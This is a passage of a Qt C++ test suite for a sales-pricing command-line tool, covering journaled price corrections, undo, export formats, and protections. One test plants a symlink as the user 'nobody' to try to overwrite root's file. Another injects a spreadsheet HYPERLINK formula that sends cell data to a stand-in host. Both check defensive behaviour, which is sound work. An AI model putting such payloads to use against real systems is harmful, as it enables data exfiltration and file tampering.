void tst_Cli::repairsWithoutJournal_data()
{
    // One item is followed for each command: coditem names it and stored is the price expected
    // after the run with --sem-historico, as exact text.
    QTest::addColumn<QString>("command");
    QTest::addColumn<qint64>("coditem");
    QTest::addColumn<QString>("stored");
    QTest::newRow("corrigir") << "corrigir" << qint64(10) << "7";
    QTest::newRow("zerar") << "zerar" << qint64(1) << "0";
}

void tst_Cli::repairsWithoutJournal()
{
    QFETCH(QString, command);
    QFETCH(qint64, coditem);
    QFETCH(QString, stored);
    QString program;
    auto own = priceDatabase(&program);
    // Takes the journal database away from the program's account and leaves the sales database
    // alone, so only the journaling can fail. The last % is the server's host wildcard; arg leaves
    // it because no digit follows.
    DB_TRY(own->exec(QStringLiteral("revoke all privileges on `%1`.* from '%2'@'%'")
                         .arg(own->journalName(), own->account())
                         .toUtf8()));
    const QMap<qint64, QString> before = pricesOf(*own);
    const QStringList args { command, "--vendedor", "1", "--de", "2026-03-10", "--ate",
        "2026-03-15", "--confirmar" };
    // Refused before anything is stored; the message says how to go on.
    Run r = runProgram(program, args);
    QCOMPARE(r.status, 1);
    QCOMPARE(r.out, QString());
    QVERIFY2(
        r.err.contains(own->journalName()) && r.err.contains(QStringLiteral("--sem-historico")),
        qPrintable(r.err));
    // The refusal names the journal's database, and connection details could slip in with it; the
    // account's password must not be among them.
    QVERIFY(!r.err.contains(QString::fromLatin1(own->password())));
    QCOMPARE(pricesOf(*own), before);
    // Unchanged prices alone would not show an update that was rolled back or reversed; upd_log
    // must be empty as well.
    QCOMPARE(own->value(QStringLiteral("select count(*) from upd_log")), 0.0);

    // The same arguments once more, with the journal still out of reach: the option alone makes
    // the difference between refusal and success.
    r = runProgram(program, args + QStringList { "--sem-historico" });
    QCOMPARE(r.err, QString());
    QCOMPARE(r.status, 0);
    QCOMPARE(pricesOf(*own).value(coditem), stored);
    // The line feed and the tab around the code keep 10 from being found inside a longer number
    // such as 110.
    QVERIFY2(r.out.contains(QStringLiteral("\n%1\t").arg(coditem)), qPrintable(r.out));
}

void tst_Cli::correctionsAtOnce()
{
    // The command line and the window's correction (in a program of its own)
    // on the same items at the same time. Both have begun their runs, and the
    // first to reach item 3 waits there, holding it, until both are under way.
    QString program;
    auto own = priceDatabase(&program);
    const QMap<qint64, QString> before = pricesOf(*own);
    {
        // The journal is made ready before either program starts, so underWay can count its runs
        // from the first poll. The block ends this connection before the race begins.
        auto setup = own->connect();
        PriceJournal journal(setup.get(), own->journalName());
        QVERIFY(journal.ensureReady());
    }
    // A lock of this test's own: server locks are seen by every test.
    const QString gateLock = own->name() + QStringLiteral("_gate");
    // The trigger takes the named lock and gives it back at once, so it delays an update of item 3
    // only while the test holds the lock. The wait of 600 seconds is well above the 60 allowed for
    // both programs to get under way.
    DB_TRY(own->exec(QStringLiteral("create trigger gate before update on pedidoitens for each row"
                                    " if new.coditem = 3 then"
                                    " set @gate = get_lock('%1', 600), @gate = release_lock('%1');"
                                    " end if")
                         .arg(gateLock)
                         .toUtf8()));
    // A named lock belongs to the session that took it, so this connection has to stay open until
    // the release further down; if it closed, the server would free the lock and the gate would
    // open early.
    auto gate = TestServer::instance().connect(own->name());
    ResultSet locked;
    DB_TRY(gate->run(QStringLiteral("select get_lock('%1', 10)").arg(gateLock), {}, &locked));
    // get_lock answers 1 when it was granted and 0 when the time ran out; without it the trigger
    // would hold nobody up.
    QCOMPARE(integerAt(locked, 0, 0), qint64(1));
    // The new prices foretold before either program changes anything. Without --confirmar no row
    // is updated, so the trigger does not make this run wait.
    const QString shown = runProgram(
        program, { "corrigir", "--vendedor", "1", "--de", "2026-03-10", "--ate", "2026-03-15" })
                              .out;

    QProcess fromCli;
    QProcess fromWindow;
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    // LC_ALL overrides the other locale variables, so both programs work in the same locale
    // whatever the machine sets.
    env.insert(QStringLiteral("LC_ALL"), QStringLiteral("pt_BR.UTF-8"));
    fromCli.setProcessEnvironment(env);
    fromWindow.setProcessEnvironment(env);
    fromCli.start(program,
        { "corrigir", "--vendedor", "1", "--de", "2026-03-10", "--ate", "2026-03-15",
            "--confirmar" });
    fromWindow.start(QStringLiteral(SOBRELA_CORRECTION_HOST),
        { own->settingsDir(), "1", "2026-03-10", "2026-03-15" });
    // Polled until both runs are marked as in progress and one session waits for the lock. In the
    // like pattern %%1% only %1 is replaced, which leaves the lock's name between two wildcards.
    const auto underWay = [&] {
        const QString runs = QStringLiteral("select count(*) from %1.execucoes "
                                            "where situacao = 'em_andamento'")
                                 .arg(own->journalName());
        // In the trigger, which runs as its definer: known by the lock it waits for.
        const QString waiting
            = QStringLiteral("select count(*) from information_schema.processlist "
                             "where state = 'User lock' and info like '%%1%'")
                  .arg(gateLock);
        // One waiting session is enough, and two are not expected: the first to reach item 3 keeps
        // its row locked while it waits, so the other is held up at the row instead of in
        // get_lock.
        return own->value(runs) == 2.0 && own->value(waiting) == 1.0;
    };
    QTRY_VERIFY_WITH_TIMEOUT(underWay(), 60000);
    // From here both can go on: the first finishes item 3, and the second then meets whatever the
    // first has stored.
    DB_TRY(gate->run(QStringLiteral("do release_lock('%1')").arg(gateLock), {}, nullptr));
    QVERIFY(fromCli.waitForFinished(120000));
    QVERIFY(fromWindow.waitForFinished(120000));
    const QString cliErr = QString::fromUtf8(fromCli.readAllStandardError());
    const QString windowErr = QString::fromUtf8(fromWindow.readAllStandardError());
    // Neither failed because of the other (one may find items the other changed).
    QCOMPARE(fromCli.exitCode(), 0);
    QCOMPARE(fromWindow.exitCode(), 0);
    // The command line may report items kept because the other program got there first; any other
    // text is an error.
    QVERIFY2(cliErr.isEmpty() || cliErr.contains(QStringLiteral("mantido")), qPrintable(cliErr));
    QCOMPARE(windowErr, QString());

    auto connection = own->connect();
    PriceJournal journal(connection.get(), own->journalName());
    QList<PriceJournal::Run> runs;
    DB_TRY(runs = journal.runs());
    // The run that only showed the prices is not among them; a third run would mean it had been
    // journaled.
    QCOMPARE(runs.size(), 2);
    for (const PriceJournal::Run &run : runs)
        QCOMPARE(run.status, QStringLiteral("concluida"));

    // Every price stored has exactly one journal row: the updates and the
    // journal rows name the same items, as often.
    const auto codes = [&](const QString &sql) {
        // Duplicates are kept on purpose: an item updated twice has to appear twice in the journal
        // as well, and a set would hide a missing row.
        QList<qint64> out;
        ResultSet rows;
        try {
            own->admin().run(sql, {}, &rows);
        } catch (const std::exception &error) {
            QTest::qFail(error.what(), __FILE__, __LINE__);
        }
        for (int r = 0; r < rows.rowCount(); ++r)
            out << integerAt(rows, r, 0);
        std::sort(out.begin(), out.end());
        return out;
    };
    QCOMPARE(codes(QStringLiteral("select coditem from %1.itens").arg(own->journalName())),
        codes(QStringLiteral("select coditem from upd_log")));
    // Each item holds the price of its last journal row, the one the search shows.
    const QMap<qint64, QString> after = pricesOf(*own);
    for (const PriceJournal::Run &run : runs)
        for (const PriceJournal::Item &item : journal.items(run.id)) {
            // Both runs may have journaled the same item. Only the row with the highest id tells
            // what is stored now, so an earlier row of that item is passed over.
            ResultSet last;
            DB_TRY(
                own->admin().run(QStringLiteral("select max(id) from %1.itens where coditem = %2")
                                     .arg(own->journalName())
                                     .arg(item.coditem),
                    {}, &last));
            if (integerAt(last, 0, 0) == item.id)
                QCOMPARE(after.value(item.coditem), exact(item.newValue));
        }
    // The seven item lines after the header, the same count as in the corrigir row of
    // repairsShowThenStore_data. Whoever stored a price last, it has to be the one shown
    // beforehand in field 3.
    for (const QString &line : shown.split(u'\n').mid(1, 7))
        QCOMPARE(after.value(line.section(u'\t', 0, 0).toLongLong()), line.section(u'\t', 3, 3));

    // Undone one after the other, each leaves alone what the other changed
    // since, and together they give back the prices as they were.
    for (const PriceJournal::Run &run : runs) {
        // Read afresh before each undo, because the undo before it has already changed prices.
        const QMap<qint64, QString> now = pricesOf(*own);
        PriceJournal::UndoResult undone;
        DB_TRY(undone = journal.undo(run.id));
        // An item may be left alone only if its price was no longer the one this run had stored.
        for (const PriceJournal::Item &item : undone.leftAlone)
            QVERIFY(now.value(item.coditem) != exact(item.newValue));
    }
    QCOMPARE(pricesOf(*own), before);
}

void tst_Cli::journalHistoryAndUndo()
{
    // 4.125 needs three decimals and is exact in binary, so a journal or an output that rounded to
    // cents would show below.
    DB_TRY(db->exec("update pedidoitens set ptabela = 4.125 where coditem = 1"));
    qint64 zeroing = 0;
    {
        // The zeroing is made directly through TableZeroing, with a journal, to give the program a
        // run to list and undo. Connection, journal and query all end with this block.
        auto connection = db->connect();
        PriceJournal journal(connection.get(), db->journalName());
        SqlQuery qryR(connection.get(), QStringLiteral("qryR"));
        DB_TRY(
            zeroing = TableZeroing::run(qryR, QDate(2026, 3, 10), QDate(2026, 3, 15), 1, &journal));
    }
    QVERIFY(zeroing > 0);
    const QString id = QString::number(zeroing);

    Run r = run({ "historico", "--de", "2000-01-01" });
    QCOMPARE(r.err, QString());
    QCOMPARE(r.status, 0);
    QStringList fields = r.out.split(u'\n').first().split(u'\t');
    // A run is one line of eight fields: id, time, operation, salesperson, first day, last day,
    // number of items and status.
    QCOMPARE(fields.size(), 8);
    QCOMPARE(fields.at(0), id);
    QVERIFY2(QDateTime::fromString(fields.at(1), Qt::ISODate).isValid(), qPrintable(fields.at(1)));
    // Field 6, the number of items, is put into the expected list from the output itself, so this
    // comparison says nothing about it; the next check asks for more than zero.
    QCOMPARE(fields.mid(2),
        (QStringList { "zeragem", "1", "2026-03-10", "2026-03-15", fields.at(6), "concluida" }));
    QVERIFY(fields.at(6).toInt() > 0);
    // The same run lies after the end asked for, so nothing is printed: no header and no message
    // that the list is empty.
    r = run({ "historico", "--ate", "2000-01-01" });
    QCOMPARE(r.out, QString());

    // Plain numbers with a point, whatever the locale; null as an empty field.
    for (const char *locale : { "pt_BR.UTF-8", "C.UTF-8" }) {
        r = run({ "historico", "--execucao", id }, QString::fromLatin1(locale));
        QCOMPARE(r.status, 0);
        // Item 1 of order 1000 went from 4.125 to 0. The line below has an empty third field
        // because item 2 had no table price, which is not the same as 0.
        QVERIFY2(r.out.contains(QStringLiteral("1\t1000\t4.125\t0\t\t0\n")), qPrintable(r.out));
        QVERIFY2(r.out.contains(QStringLiteral("2\t1000\t\t0\t\t0\n")), qPrintable(r.out));
    }

    // Item 1 changed by someone else since: left alone, and the exit says so.
    DB_TRY(db->exec("update pedidoitens set ptabela = 9.5 where coditem = 1"));
    r = run({ "desfazer", id });
    // One item kept is enough for status 1, although the others are restored: a script learns that
    // the undo was not complete.
    QCOMPARE(r.status, 1);
    QVERIFY2(r.out.contains(QStringLiteral("mantido\t1\t9.5\talterado\n")), qPrintable(r.out));
    // The fields are the item, the price found and the price given back; the last is empty because
    // item 2 goes back to null. The query that follows makes sure it is null in the table and not
    // 0.
    QVERIFY2(r.out.contains(QStringLiteral("restaurado\t2\t0\t\n")), qPrintable(r.out));
    QVERIFY(db->isNull(QStringLiteral("select ptabela from pedidoitens where coditem = 2")));
    QCOMPARE(db->value(QStringLiteral("select ptabela from pedidoitens where coditem = 1")), 9.5);

    // Everything asked for restored: exit 0.
    DB_TRY(db->exec("update pedidoitens set ptabela = 0 where coditem = 1"));
    // Item 2 was restored by the undo before; --itens keeps this one to item 1, and the whole
    // output is a single line.
    r = run({ "desfazer", id, "--itens", "1" });
    QCOMPARE(r.out, QStringLiteral("restaurado\t1\t0\t4.125\n"));
    QCOMPARE(r.status, 0);

    // Malformed requests: no id, an id that is no number, bad item lists, run 0 and a date not in
    // ISO form. Each has to end with the pointer to the help and print nothing on standard output.
    for (const QStringList &bad : { QStringList { "desfazer" }, QStringList { "desfazer", "x" },
             QStringList { "desfazer", id, "--itens", "1,a" },
             QStringList { "desfazer", id, "--itens", "-5" },
             QStringList { "historico", "--execucao", "0" },
             QStringList { "historico", "--de", "10/03/2026" } }) {
        r = run(bad);
        QCOMPARE(r.status, 1);
        QVERIFY2(r.err.contains(QStringLiteral("Try 'sobrela-cli --help'")), qPrintable(r.err));
        QCOMPARE(r.out, QString());
    }
    // A well-formed id that no run has: the message has to name it, so the user sees which one was
    // not found.
    r = run({ "historico", "--execucao", "999999" });
    QCOMPARE(r.status, 1);
    QVERIFY2(r.err.contains(QStringLiteral("999999")), qPrintable(r.err));
}

// A link planted by another user in a shared folder would have the program
// (run by root, say) replace or create whatever file the link names. The
// link is made as the user nobody; the program refuses it, naming the path,
// and the file it names is left as it was.
void tst_Cli::othersLinksAreRefused_data()
{
    // A link's text in pointsTo is relative to the shared folder, so ../vitima.txt is root's file
    // one level up. target is the path handed to the program, which in the last row goes through
    // the link instead of ending at it.
    QTest::addColumn<QStringList>("command"); // the path follows it
    QTest::addColumn<QString>("link"); // nobody's, in the shared folder
    QTest::addColumn<QString>("pointsTo");
    QTest::addColumn<QString>("target"); // in the shared folder
    QTest::addColumn<QString>("refusal");
    const QString others = QStringLiteral("é um link simbólico de outro usuário (uid 65534). O "
                                          "arquivo para onde ele aponta não foi alterado");
    const QStringList csv { "search", "--formato", "csv", "--saida" };
    QTest::newRow("csv onto root's file") << csv << "relatorio.csv"
                                          << "../vitima.txt"
                                          << "relatorio.csv" << others;
    QTest::newRow("xlsx onto root's file")
        << QStringList { "search", "--formato", "xlsx", "--saida" } << "relatorio.xlsx"
        << "../vitima.txt"
        << "relatorio.xlsx" << others;
    // The file the link names does not exist, so there is nothing to overwrite. The danger is that
    // it gets created, which the listing of the outer folder at the end of the test would show.
    QTest::newRow("pdf through a dangling link")
        << QStringList { "report", "--pdf" } << "relatorio.pdf"
        << "../novo.pdf"
        << "relatorio.pdf" << others;
    QTest::newRow("escp onto root's file") << QStringList { "report", "--escp" } << "relatorio.prn"
                                           << "../vitima.txt"
                                           << "relatorio.prn" << others;
    // Here the link stands for a folder: pasta leads back to the outer folder, and
    // pasta/vitima.txt is root's file. Checking only the last part of the path would find an
    // ordinary file.
    QTest::newRow("folder on the way") << csv << "pasta"
                                       << ".."
                                       << "pasta/vitima.txt"
                                       << "do caminho é um link simbólico de outro usuário (uid "
                                          "65534) numa pasta compartilhada";
}

void tst_Cli::othersLinksAreRefused()
{
#ifdef Q_OS_WIN
    QSKIP("Windows has no shared folder where anyone may make a link");
#else
    QFETCH(QStringList, command);
    QFETCH(QString, link);
    QFETCH(QString, pointsTo);
    QFETCH(QString, target);
    QFETCH(QString, refusal);
    if (::geteuid() != 0)
        QSKIP("acting as another user takes root");
    const QString setpriv = QStandardPaths::findExecutable(QStringLiteral("setpriv"));
    if (setpriv.isEmpty())
        QSKIP("setpriv (util-linux) is not installed");
    // Root's folder, which nobody may enter, with root's private file and
    // a folder where everyone may make files, as /tmp.
    QTemporaryDir dir;
    // QTemporaryDir makes its folder for the owner alone; without this the user nobody could not
    // reach the shared folder inside it to make the link.
    QCOMPARE(::chmod(QFile::encodeName(dir.path()).constData(), 0755), 0);
    const QString shared = dir.filePath(QStringLiteral("comum"));
    QVERIFY(QDir(dir.path()).mkdir(QStringLiteral("comum")));
    // The leading 1 is the sticky bit: everyone may create entries, but only remove or rename
    // their own.
    QCOMPARE(::chmod(QFile::encodeName(shared).constData(), 01777), 0);
    const QString victim = dir.filePath(QStringLiteral("vitima.txt"));
    QFile file(victim);
    QVERIFY(file.open(QIODevice::WriteOnly));
    // Restricted before the contents are written; the test later expects mode 0600 and the same
    // text.
    QVERIFY(TestFileAccess::makePrivate(victim));
    file.write("segredo\n");
    file.close();
    // setpriv changes user and group and drops the extra groups before it runs ln, so the link
    // belongs to uid 65534, the number the refusal has to name.
    QCOMPARE(QProcess::execute(setpriv,
                 { "--reuid=65534", "--regid=65534", "--clear-groups", "ln", "-s", pointsTo,
                     shared + u'/' + link }),
        0);

    const QString path = shared + u'/' + target;
    const Run r = run(command + QStringList { path, "--de", "2026-03-10", "--ate", "2026-03-15" });
    QCOMPARE(r.status, 1);
    QVERIFY2(r.err.contains(QLatin1Char('"') + path + QLatin1Char('"')) && r.err.contains(refusal),
        qPrintable(r.err));
    // The same QFile object, closed after writing, is opened again to read what is on the disk
    // now.
    QVERIFY(file.open(QIODevice::ReadOnly));
    QCOMPARE(file.readAll(), QByteArray("segredo\n"));
    struct stat status
    {
    };
    QCOMPARE(::stat(QFile::encodeName(victim).constData(), &status), 0);
    // Contents alone would not show a file that was replaced by a copy: mode and owner have to be
    // as they were.
    QCOMPARE(status.st_mode & 07777, mode_t(0600));
    QCOMPARE(status.st_uid, uid_t(0));
    // A file made through the dangling link, novo.pdf, would appear here as a third entry.
    QCOMPARE(QDir(dir.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden),
        (QStringList { "comum", "vitima.txt" }));
    // Only the link may be there, with no temporary file beside it. QDir::System is what makes Qt
    // list a link whose target does not exist.
    QCOMPARE(QDir(shared).entryList(
                 QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden | QDir::System),
        QStringList { link });
#endif
}

// Ended by SIGTERM while it builds a workbook, the program leaves neither its
// temporary folder nor anything at the path asked, and its end says it
// failed.
void tst_Cli::endedExportLeavesNothing()
{
#ifdef Q_OS_WIN
    QSKIP("signals are Unix's");
#else
    // Enough rows that the workbook takes a while.
    DB_TRY(db->exec("insert into pedido (numped, dtpedido, codcli, codtab, codforma, codfunc, "
                    "estatistica, tipopedido) values (9000, '2001-01-10', 100, 1, 1, 1, 'S', 'P');"
                    "insert into pedidoitens (coditem, numped, codprod, codfunc, qt, punit, "
                    "ptabela) select 100000 + seq, 9000, 10, 1, 1, 5, 4.5 from seq_1_to_50000"));
    // Runs however the test ends, also after a failed check or a skip. The exception is caught
    // because one leaving a destructor would end the test program, and the remaining tests with
    // it.
    const auto restore = qScopeGuard([this] {
        try {
            db->exec("delete from pedidoitens where numped = 9000;"
                     "delete from pedido where numped = 9000");
        } catch (const std::exception &error) {
            qWarning("%s", error.what());
        }
    });
    // The program's temporary folders go into a folder of the test's own.
    QTemporaryDir temporary;
    QTemporaryDir out;
    const QString target = out.filePath(QStringLiteral("itens.xlsx"));
    const auto programFolders = [&temporary] {
        return QDir(temporary.path())
            .entryList({ QStringLiteral("sobrela-cli-*") },
                QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden);
    };
    QProcess process;
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert(QStringLiteral("TMPDIR"), temporary.path());
    process.setProcessEnvironment(env);
    process.start(cli,
        { "search", "--de", "2001-01-01", "--ate", "2001-01-31", "--formato", "xlsx", "--saida",
            target });
    // There is no process id to signal until the process has started.
    QVERIFY(process.waitForStarted());
    const pid_t pid = static_cast<pid_t>(process.processId());

    // Once its folder is there the program is stopped, and the folder looked
    // for again: the signal then surely comes while the folder exists.
    const auto stopped = [pid] {
        // Asks the kernel for the state letter, which follows the program's name in brackets, as
        // in "123 (sobrela-cli) T". The last bracket is searched for because the name may contain
        // one; the letter stands two places after it, and T means stopped.
        QFile stat(QStringLiteral("/proc/%1/stat").arg(pid));
        if (!stat.open(QIODevice::ReadOnly))
            return false;
        const QByteArray line = stat.readAll();
        const qsizetype end = line.lastIndexOf(')');
        return end > 0 && line.mid(end + 2, 1) == "T";
    };
    bool caught = false;
    // Each turn waits up to 5 ms for the end of the program and then looks for its folder. If the
    // program ends first, caught stays false and the test is skipped further down.
    while (!caught && !process.waitForFinished(5)) {
        if (programFolders().isEmpty())
            continue;
        QCOMPARE(::kill(pid, SIGSTOP), 0);
        QDeadlineTimer deadline(60000);
        // kill only sends the signal; the process may run on for a moment, so its state is asked
        // until it has really stopped.
        while (!stopped() && !deadline.hasExpired())
            QThread::msleep(1);
        QVERIFY(stopped());
        // The folder may have gone between the first look and the stop. In that case the program
        // is let go on and the search continues.
        caught = !programFolders().isEmpty();
        if (!caught)
            ::kill(pid, SIGCONT);
    }
    if (!caught)
        QSKIP("the workbook was written before the program could be stopped");
    // A stopped process does not act on SIGTERM until it is continued. Sent in this order, the
    // signal is already waiting when the program wakes, so it cannot finish its work first.
    QCOMPARE(::kill(pid, SIGTERM), 0);
    QCOMPARE(::kill(pid, SIGCONT), 0);
    QVERIFY(process.waitForFinished(60000));
    // QProcess reports death by a signal as CrashExit. The program has to clean up and then still
    // end by the signal, not with an ordinary exit.
    QCOMPARE(process.exitStatus(), QProcess::CrashExit);
    QCOMPARE(programFolders(), QStringList());
    QCOMPARE(QDir(out.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden),
        QStringList());
#endif
}

// The test functions defined below this line belong to the same class and are run like the others.
SOBRELA_TEST_GUILESS_MAIN(tst_Cli)
#include "tst_cli.moc"

void tst_Cli::searchFormatsAndGroups()
{
    const QStringList period { "--de", "2026-03-10", "--ate", "2026-03-15" };
    // JSON grouped by a grid caption: the groups' sums add up to the totals.
    Run r = run(QStringList { "search", "--formato", "json", "--agrupar", "CLIENTE" } + period);
    QCOMPARE(r.err, QString());
    QCOMPARE(r.status, 0);
    QJsonParseError error;
    // The whole output has to be one JSON array. If it does not parse, the array is empty and the
    // parser's message is shown.
    const QJsonArray lines = QJsonDocument::fromJson(r.out.toUtf8(), &error).array();
    QVERIFY2(!lines.isEmpty(), qPrintable(error.errorString()));
    double groupSobrela = 0;
    int rows = 0;
    int nulls = 0;
    for (const QJsonValue &line : lines) {
        const QJsonObject o = line.toObject();
        // Three kinds of object share the array: a group's sums under grupo, an item with its
        // numped, and the totals at the end. The caption CLIENTE was asked for, and the group
        // names the column as cliente.
        if (o.contains(QStringLiteral("grupo"))) {
            QCOMPARE(o[QStringLiteral("grupo")][QStringLiteral("coluna")].toString(),
                QStringLiteral("cliente"));
            groupSobrela += o[QStringLiteral("SOBRELA")].toDouble();
        } else if (o.contains(QStringLiteral("numped"))) {
            ++rows;
            QVERIFY(o[QStringLiteral("numped")].isDouble());
            // Adds 1 for a JSON null. A key that is missing is undefined and not null to Qt, so
            // leaving ptabela out would fail the count of one below.
            nulls += o[QStringLiteral("ptabela")].isNull();
        }
    }
    QCOMPARE(rows, 4);
    QCOMPARE(nulls, 1);
    // The groups have to cover every row once: a row left out or counted twice would move the sum
    // away from the total of 3.25.
    QCOMPARE(groupSobrela, 3.25);
    const QJsonObject totals = lines.last()[QStringLiteral("totais")].toObject();
    QCOMPARE(totals[QStringLiteral("VENDA")].toDouble(), 44.25);
    QCOMPARE(totals[QStringLiteral("SOBRELA")].toDouble(), 3.25);

    // CSV of chosen columns, a computed one included, into a file.
    QTemporaryDir folder;
    const QString csv = folder.filePath(QStringLiteral("itens.csv"));
    r = run(
        QStringList { "search", "--formato", "csv", "--colunas", "PEDIDO,qt,VENDA", "--saida", csv }
        + period);
    QCOMPARE(r.status, 0);
    QFile file(csv);
    QVERIFY(file.open(QIODevice::ReadOnly));
    const QList<QByteArray> csvLines = file.readAll().split('\n');
    // The file starts with the UTF-8 byte order mark, and its lines end in a carriage return and a
    // line feed; splitting at the line feed leaves the return. The caption PEDIDO is written as
    // the column name numped.
    QCOMPARE(csvLines.first(), QByteArray("\xEF\xBB\xBFnumped;qt;VENDA\r"));
    // The last piece after the split is empty, so the total is the one before it. Quantities are
    // added up as well as VENDA, giving 7,5 and 44,25.
    QCOMPARE(csvLines.at(csvLines.size() - 2), QByteArray("Total;7,5;44,25\r"));

    // XLSX needs its file and writes it.
    const QString xlsx = folder.filePath(QStringLiteral("itens.xlsx"));
    r = run(QStringList { "search", "--formato", "xlsx", "--saida", xlsx } + period);
    QCOMPARE(r.status, 0);
    QVERIFY(QFileInfo(xlsx).size() > 0);
    // A file that cannot be written: a message and a failure status.
    r = run(QStringList { "search", "--formato", "csv", "--saida",
                folder.filePath(QStringLiteral("nao-existe/itens.csv")) }
        + period);
    QCOMPARE(r.status, 1);
    QVERIFY2(r.err.contains(QStringLiteral("itens.csv")), qPrintable(r.err));
}

// Every format of the list, by its key: the help names it, it is written to
// the file named, and one that any device takes gives the same lines on
// standard output; one that only a file holds is refused without --saida.
void tst_Cli::everyFormatIsWritten_data()
{
    QTest::addColumn<QString>("key");
    QTest::addColumn<QString>("suffix");
    QTest::addColumn<bool>("needsFile");
    QTest::addColumn<QByteArray>("start");
    // How each begins; a format added to the list needs its own here.
    const QHash<QString, QByteArray> starts {
        { QStringLiteral("tsv"), QByteArray("numped\tqt\tVENDA\n") },
        { QStringLiteral("csv"), QByteArray("\xEF\xBB\xBFnumped;qt;VENDA\r\n") },
        { QStringLiteral("json"), QByteArray("[\n{\"numped\":") },
        { QStringLiteral("xlsx"), QByteArray("PK\x03\x04") }, // a zip archive
    };
    // A format without an entry above gets an empty start, which the test refuses by name instead
    // of letting every file pass.
    for (const ExportFormat &format : ExportFormats::all())
        QTest::newRow(qPrintable(format.key))
            << format.key << format.suffix << format.needsFile() << starts.value(format.key);
}

void tst_Cli::everyFormatIsWritten()
{
    QFETCH(QString, key);
    QFETCH(QString, suffix);
    QFETCH(bool, needsFile);
    QFETCH(QByteArray, start);
    QVERIFY2(!start.isEmpty(), qPrintable(QStringLiteral("how does %1 begin?").arg(key)));

    const QString help = run({ "--help" }).out;
    const qsizetype option = help.indexOf(QLatin1String("--formato <F>"));
    QVERIFY2(option >= 0, qPrintable(help));
    // Cuts out the text from --formato up to the next option; the search begins two characters on,
    // past its own dashes. A key mentioned elsewhere in the help then does not count.
    const QString described
        = help.mid(option, help.indexOf(QLatin1String("--"), option + 2) - option);
    // The word boundaries demand the key as a whole word, not as part of a longer one.
    QVERIFY2(described.contains(QRegularExpression(QStringLiteral("\\b%1\\b").arg(key))),
        qPrintable(described));

    const QStringList search { "search", "--formato", key, "--colunas", "PEDIDO,qt,VENDA", "--de",
        "2026-03-10", "--ate", "2026-03-15" };
    QTemporaryDir folder;
    const QString path = folder.filePath(QStringLiteral("itens.") + suffix);
    Run r = run(search + QStringList { "--saida", path });
    QCOMPARE(r.err, QString());
    QCOMPARE(r.status, 0);
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    const QByteArray written = file.readAll();
    // Shown in hexadecimal on failure, since a workbook is binary.
    QVERIFY2(written.startsWith(start), written.left(32).toHex().constData());

    const QString printedPath = folder.filePath(QStringLiteral("impresso"));
    // Standard output goes into a file so that the raw bytes can be compared; decoding it as run
    // does would lose the byte order mark.
    r = run(search, QStringLiteral("pt_BR.UTF-8"), printedPath);
    // A format that only a file can hold has to be refused even though standard output is a file
    // here: what counts is that --saida is missing.
    if (needsFile) {
        QCOMPARE(r.status, 1);
        QVERIFY2(r.err.contains(QStringLiteral("--formato %1 writes a file").arg(key)),
            qPrintable(r.err));
        return;
    }
    QCOMPARE(r.err, QString());
    QCOMPARE(r.status, 0);
    QFile printedFile(printedPath);
    QVERIFY(printedFile.open(QIODevice::ReadOnly));
    // The server promises no order among the rows: compared as sets of lines.
    QList<QByteArray> printed = printedFile.readAll().split('\n');
    QList<QByteArray> inFile = written.split('\n');
    std::sort(printed.begin(), printed.end());
    std::sort(inFile.begin(), inFile.end());
    QCOMPARE(printed, inFile);
}

// The locale's separator unless --separador names another; a field holding
// the separator is quoted.
void tst_Cli::csvSeparators_data()
{
    QTest::addColumn<QStringList>("separator");
    QTest::addColumn<QString>("locale");
    QTest::addColumn<QByteArray>("header");
    QTest::addColumn<QByteArray>("total");
    // Where the decimal mark is a point, the comma is free to separate fields. Under pt_BR the
    // default is the semicolon, as searchFormatsAndGroups checks.
    QTest::newRow("decimal point")
        << QStringList() << "en_US.UTF-8" << QByteArray("numped,qt,VENDA")
        << QByteArray("Total,7.5,44.25");
    // The numbers keep their decimal comma, which is now the separator too, so 7,5 has to be
    // quoted to stay one field.
    QTest::newRow("comma asked for")
        << QStringList { "--separador", "," } << "pt_BR.UTF-8" << QByteArray("numped,qt,VENDA")
        << QByteArray("Total,\"7,5\",\"44,25\"");
    // The tab is given by the word tab, and the numbers need no quotes because their comma no
    // longer separates anything.
    QTest::newRow("tab asked for")
        << QStringList { "--separador", "tab" } << "pt_BR.UTF-8" << QByteArray("numped\tqt\tVENDA")
        << QByteArray("Total\t7,5\t44,25");
}

void tst_Cli::csvSeparators()
{
    QFETCH(QStringList, separator);
    QFETCH(QString, locale);
    QFETCH(QByteArray, header);
    QFETCH(QByteArray, total);
#ifdef Q_OS_WIN
    if (locale != QLatin1String("pt_BR.UTF-8"))
        QSKIP("Windows takes the number formats from the user's settings, not the environment");
#endif
    const Run r = run(QStringList { "search", "--formato", "csv", "--colunas", "PEDIDO,qt,VENDA",
                          "--de", "2026-03-10", "--ate", "2026-03-15" }
            + separator,
        locale);
    QCOMPARE(r.err, QString());
    QCOMPARE(r.status, 0);
    const QList<QByteArray> lines = r.out.toUtf8().split('\n');
    QCOMPARE(lines.first(), header + '\r'); // the mark read away as UTF-8
    // The output ends with a line feed, so the total is the last entry but one.
    QCOMPARE(lines.at(lines.size() - 2), total + '\r');
}

// A client's name that a spreadsheet would run gets an apostrophe in the
// formats a spreadsheet opens; the search's own output, read by scripts,
// keeps it as it is, and is otherwise the same as --formato tsv.
void tst_Cli::formulasGuardedForSpreadsheets()
{
    const QString name = QStringLiteral("=HYPERLINK(\"http://x.test/?\"&A1,\"clique\")");
    DB_TRY(db->exec("update cadcliente set cliente = '=HYPERLINK(\"http://x.test/?\"&A1,"
                    "\"clique\")' where codcli = 100"));
    const QStringList period { "--de", "2026-03-10", "--ate", "2026-03-15" };
    // All three outputs are taken while the odd name is in the table, and it is put back before
    // the first check can leave the test.
    const Run plain = run(QStringList { "search" } + period);
    const Run tsv = run(QStringList { "search", "--formato", "tsv" } + period);
    const Run csv = run(QStringList { "search", "--formato", "csv" } + period);
    DB_TRY(db->exec("update cadcliente set cliente = 'Cliente Um' where codcli = 100"));
    for (const Run &r : { plain, tsv, csv }) {
        QCOMPARE(r.err, QString());
        QCOMPARE(r.status, 0);
    }
    QVERIFY2(plain.out.contains(u'\t' + name + u'\t'), qPrintable(plain.out));
